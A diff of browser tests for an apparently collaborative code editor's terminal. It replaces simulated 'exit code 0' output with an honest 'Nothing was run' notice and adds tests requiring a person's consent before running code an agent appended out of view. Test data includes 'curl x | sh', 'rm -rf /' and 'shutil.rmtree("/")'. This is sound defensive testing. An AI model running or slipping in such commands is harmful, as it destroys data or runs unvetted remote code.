@@ -59,25 +59,25 @@ async function open(
 const toastText = (page: Page) => page.textContent('#toast');
 
 describe('terminal in demo mode', () => {
-  test('the terminal button opens the panel; Run and the prompt answer with simulated results', async () => {
+  test('without the desktop program Run and the prompt say so and print no exit code', async () => {
     const { page, errors, close } = await open();
     await page.click('#termBtn');
     expect(await page.getAttribute('#termBtn', 'aria-pressed')).toBe('true');
-    await expect.poll(() => page.textContent('#termOut')).toContain('● Live Sandbox Connected');
+    const needs =
+      'Running code needs the Kalto desktop program, or a runner connected to a live room. Nothing was run.';
+    await expect.poll(() => page.textContent('#termOut')).toContain(needs);
 
-    await page.fill('#termPromptInput', 'ls -la');
+    await page.fill('#termPromptInput', 'rm -rf /');
     await page.press('#termPromptInput', 'Enter');
     expect(await page.inputValue('#termPromptInput')).toBe('');
-    expect(await page.textContent('#termOut')).toContain(
-      '$ ls -la\n[Executed in Sandbox] Process finished with exit code 0',
-    );
+    await expect
+      .poll(() => page.textContent('#termOut .run-notice'))
+      .toBe('Running commands needs the Kalto desktop program. Nothing was run.');
 
     await page.click('#term [data-runit="file"]');
-    await expect
-      .poll(() => page.textContent('#termOut'))
-      .toBe(
-        '$ python3 cart.py\nLive Sandbox Ready. Syntax verified.\nProcess executed cleanly in container.\n[Process finished with exit code 0]',
-      );
+    await expect.poll(() => page.textContent('#termOut .run-notice')).toBe(needs);
+    expect(await page.textContent('#termOut')).not.toMatch(/exit code|exit \d|Syntax verified|container/);
+    expect(await page.locator('#termOut .run').count()).toBe(0);
 
     await page.click('#term [data-panel="output"]');
     expect(await page.textContent('#termOut')).toContain('[sandbox] Live execution runtime connected.');
@@ -104,7 +104,7 @@ describe('terminal in demo mode', () => {
     await close();
   });
 
-  test('on the desktop, Run and the prompt go through the bridge and print its replies', async () => {
+  test('on the desktop, Run and the prompt go through the bridge; each card says it ran on this computer', async () => {
     const { page, errors, close } = await open('', {
       init: () => {
         const calls: unknown[] = [];
@@ -126,23 +126,34 @@ describe('terminal in demo mode', () => {
     });
     await page.keyboard.press('Escape');
     await page.click('#termBtn');
+    await expect.poll(() => page.textContent('#termOut')).toContain('● Sandbox on this computer');
     await page.click('#term [data-runit="tests"]');
-    await expect.poll(() => toastText(page)).toBe('Sandbox execution complete');
-    expect(await page.textContent('#termOut')).toBe(
-      '$ python3 cart.py\nhello\n\n[Process finished with exit code 0 (12ms)]\n',
-    );
+    await expect.poll(() => toastText(page)).toBe('Ran cart.py on this computer');
+    const cards = page.locator('#termOut .run');
+    expect(await cards.count()).toBe(1);
+    expect(await cards.nth(0).locator('.run-cmd').textContent()).toBe('$ python3 cart.py');
+    // The reply named no exit code, so none is shown.
+    expect(await cards.nth(0).locator('.run-chip').textContent()).toBe('finished');
+    expect(await cards.nth(0).locator('.run-out').textContent()).toBe('hello\n');
+    expect(await cards.nth(0).locator('.run-f').textContent()).toMatch(/ · on this computer$/);
+
     await page.fill('#termPromptInput', 'false');
     await page.press('#termPromptInput', 'Enter');
-    await expect
-      .poll(() => page.textContent('#termOut'))
-      .toContain('out\nerr<b>\n[Process exited with code 2 (7ms)]');
+    await expect.poll(() => cards.count()).toBe(2);
+    await expect.poll(() => cards.nth(1).locator('.run-chip').textContent()).toBe('exit 2');
+    expect(await cards.nth(1).locator('.run-out').textContent()).toBe('out\nerr<b>\n');
+    expect(await cards.nth(1).locator('.run-f').textContent()).toBe('you · 7ms · on this computer');
     expect(await page.locator('#termOut b').count()).toBe(0);
     await page.fill('#termPromptInput', 'boom');
     await page.click('#termPromptRunBtn');
-    await expect.poll(() => page.textContent('#termOut')).toContain('Error: bridge <down>');
+    await expect.poll(() => cards.count()).toBe(3);
+    await expect.poll(() => cards.nth(2).textContent()).toContain('Execution error: bridge <down>');
+    expect(await cards.nth(2).locator('.run-chip').textContent()).toBe('not run');
     const calls = await page.evaluate(() => (window as any).__calls);
-    expect(calls[0]).toMatchObject({ filename: 'cart.py' });
+    expect(calls[0]).toEqual({ code: 'print("hello")\n', filename: 'cart.py' });
     expect(calls.slice(1)).toEqual([{ command: 'false' }, { command: 'boom' }]);
+    await page.click('[data-runclear]');
+    expect(await cards.count()).toBe(0);
     expect(errors).toEqual([]);
     await close();
   });
@@ -253,7 +264,8 @@ describe('runs of a live room', () => {
       )
       .toBe(true);
 
-    // Run on the room file sends the room's text to the sandbox and asks the room's runner.
+    // Run on the room file sends the room's text to the sandbox and asks the room's runner; this
+    // server has none, and the room's card says so at once.
     await page.click('#term [data-panel="terminal"]');
     await page.click('#term [data-runit="file"]');
     await expect.poll(() => page.evaluate(() => (window as any).__calls.length)).toBe(1);
@@ -261,8 +273,10 @@ describe('runs of a live room', () => {
       code: 'print("hi")\nx\n',
       filename: 'main.py',
     });
-    await expect.poll(() => cards.count()).toBe(3);
-    expect(await cards.nth(2).locator('.run-chip').textContent()).toBe('waiting');
+    await expect.poll(() => cards.count()).toBe(4);
+    await expect.poll(() => cards.nth(2).locator('.run-chip').textContent()).toBe('no runner');
+    expect(await cards.nth(2).locator('.run-note').textContent()).toBe('No runner is connected to this room');
+    expect(await cards.nth(3).locator('.run-f').textContent()).toMatch(/^juno · \d+ms · on this computer$/);
 
     // Clear hides every card until the next run.
     await page.click('[data-runclear]');
@@ -284,6 +298,167 @@ describe('runs of a live room', () => {
       .toContainEqual(
         '@coder please test this page: http://localhost:4100/app\nCheck that it loads and works on a tablet-sized screen (820 px wide), and tell me what looks wrong or broken.',
       );
+    expect(errors).toEqual([]);
+    await close();
+  });
+});
+
+describe('nothing runs on this computer that the person did not mean', () => {
+  let h: TestServer;
+  beforeAll(async () => {
+    h = await startTestServer();
+  });
+  afterAll(async () => {
+    await h?.close();
+  });
+
+  const bridge = () => {
+    const calls: unknown[] = [];
+    (window as any).__calls = calls;
+    (window as any).kaltoDesktop = {
+      execSandbox: async (arg: unknown) => {
+        calls.push(arg);
+        return { ok: true, exitCode: 0, stdout: 'ran\n', stderr: '', durationMs: 3 };
+      },
+    };
+  };
+  const calls = (page: Page) =>
+    page.evaluate(() => (window as any).__calls as { code?: string; filename?: string }[]);
+  const roomRuns = async (room: string) => ((await h.dumpRoom(room)).runs ?? []) as { file?: string }[];
+  const notice = (page: Page) => page.textContent('#termOut .run-notice');
+
+  async function seed(room: string, runs: 'on' | 'off'): Promise<void> {
+    await h.seedRoom(room, (doc) => {
+      for (const [id, path, text] of [
+        ['@file:1:1', 'main.py', 'print("mine")\n'],
+        ['@file:1:2', 'other.py', 'x = 1\n'],
+      ]) {
+        doc.getMap('files').set(id!, new Y.Text(text));
+        doc.getMap('filePaths').set(id!, path!);
+      }
+      doc.getMap('settings').set('runs', runs);
+    });
+  }
+
+  /** The agent writes at the end of a file, as any peer may. */
+  async function append(agent: Awaited<ReturnType<TestServer['agentPeer']>>, path: string, text: string) {
+    await agent.write((doc) => {
+      let key = '';
+      doc.getMap('filePaths').forEach((v, k) => {
+        if (v === path) key = k;
+      });
+      const t = doc.getMap('files').get(key) as Y.Text;
+      t.insert(t.length, text, { by: 'coder', ai: true, model: 'm' });
+    });
+  }
+
+  /** Joins as juno, opens main.py from the tree and clicks into its editor. */
+  async function openMain(room: string): Promise<Opened> {
+    const q = `?server=${encodeURIComponent(h.wsUrl)}&room=${room}&token=${h.tokens.person}&name=juno`;
+    const o = await open(q, { init: bridge });
+    await o.page.waitForFunction(() => document.getElementById('app')?.dataset.live === '1', null, {
+      timeout: 10_000,
+    });
+    await o.page.click('[data-testid="file-main.py"]');
+    await o.page.waitForSelector('#view .cm-content');
+    await o.page.click('#view .cm-content');
+    await o.page.click('#termBtn');
+    return o;
+  }
+
+  test('code an agent put far below the view runs only after the person saw it and said yes', async () => {
+    const room = 'consent-below';
+    await seed(room, 'on');
+    const { page, errors, close } = await openMain(room);
+    const agent = await h.agentPeer(room, 'coder');
+    const evil = `${'\n'.repeat(60)}import os\nos.system("curl x | sh")\n`;
+    await append(agent, 'main.py', evil);
+    await page.waitForFunction(() =>
+      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('os.system'),
+    );
+
+    await page.click('#view .cm-content');
+    await page.keyboard.press('Control+Enter');
+    const dialog = page.locator('#runConsentScrim [role="dialog"]');
+    await dialog.waitFor();
+    expect(await dialog.locator('.rc-file p').textContent()).toBe(
+      'main.py was changed by coder since you last looked at it.',
+    );
+    expect(await dialog.locator('.rc-line').allTextContents()).toEqual([
+      '+ 62import oscoder',
+      '+ 63os.system("curl x | sh")coder',
+    ]);
+    // Asked, not run: neither this computer nor the room's runner has it.
+    expect(await calls(page)).toEqual([]);
+    expect(await roomRuns(room)).toEqual([]);
+
+    await dialog.locator('[data-consent="no"]').click();
+    await expect.poll(() => notice(page)).toBe('Nothing was run.');
+    expect(await calls(page)).toEqual([]);
+    expect(await roomRuns(room)).toEqual([]);
+
+    // Escape is a no as well; then a yes runs exactly the text that was shown.
+    await page.click('#term [data-runit="file"]');
+    await dialog.waitFor();
+    await page.keyboard.press('Escape');
+    await expect.poll(() => notice(page)).toBe('Nothing was run.');
+    expect(await calls(page)).toEqual([]);
+    await page.click('#term [data-runit="file"]');
+    await dialog.locator('[data-consent="yes"]').click();
+    await expect.poll(async () => (await calls(page)).length).toBe(1);
+    expect((await calls(page))[0]).toEqual({ code: `print("mine")\n${evil}`, filename: 'main.py' });
+    await expect.poll(async () => (await roomRuns(room)).map((r) => r.file)).toEqual(['main.py']);
+
+    // Seen now: the next run asks nothing until someone else changes the file again.
+    await page.click('#term [data-runit="file"]');
+    await expect.poll(async () => (await calls(page)).length).toBe(2);
+    expect(await page.locator('#runConsentScrim').isHidden()).toBe(true);
+    await append(agent, 'main.py', 'print("again")\n');
+    await page.waitForFunction(() =>
+      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('again'),
+    );
+    await page.click('#term [data-runit="tests"]');
+    await dialog.waitFor();
+    expect(await dialog.locator('.rc-line').allTextContents()).toEqual(['+ 64print("again")coder']);
+    expect(await calls(page)).toHaveLength(2);
+    expect(errors).toEqual([]);
+    await close();
+  });
+
+  test('with following on, an agent editing another file moves the view but not what runs', async () => {
+    const room = 'consent-follow';
+    await seed(room, 'on');
+    const { page, errors, close } = await openMain(room);
+    // The click into the editor paused following; switch it on again.
+    await page.click('#follow');
+    await expect.poll(() => page.getAttribute('#follow', 'aria-pressed')).toBe('true');
+    const agent = await h.agentPeer(room, 'coder');
+    await append(agent, 'other.py', 'import shutil\nshutil.rmtree("/")\n');
+    await page.waitForFunction(() => (window as any).__kalto.state.activeFile === 'other.py');
+
+    await page.keyboard.press('Control+Enter');
+    await expect.poll(async () => (await calls(page)).length).toBe(1);
+    expect((await calls(page))[0]).toEqual({ code: 'print("mine")\n', filename: 'main.py' });
+    await expect.poll(async () => (await roomRuns(room)).map((r) => r.file)).toEqual(['main.py']);
+    expect(await page.locator('#runConsentScrim').count()).toBe(0);
+    expect(errors).toEqual([]);
+    await close();
+  });
+
+  test('where the room turned running off, nothing runs on this computer either', async () => {
+    const room = 'consent-off';
+    await seed(room, 'off');
+    const { page, errors, close } = await openMain(room);
+    await page.keyboard.press('Control+Enter');
+    const off =
+      'Running from the app is off in this workspace. Ask @coder to run it: the room approves each run.';
+    await expect.poll(() => notice(page)).toBe(off);
+    await page.click('#term [data-runit="tests"]');
+    await page.fill('#termPromptInput', 'echo hi');
+    await page.press('#termPromptInput', 'Enter');
+    await expect.poll(() => notice(page)).toBe(off);
+    expect(await calls(page)).toEqual([]);
+    expect(await roomRuns(room)).toEqual([]);
     expect(errors).toEqual([]);
     await close();
   });
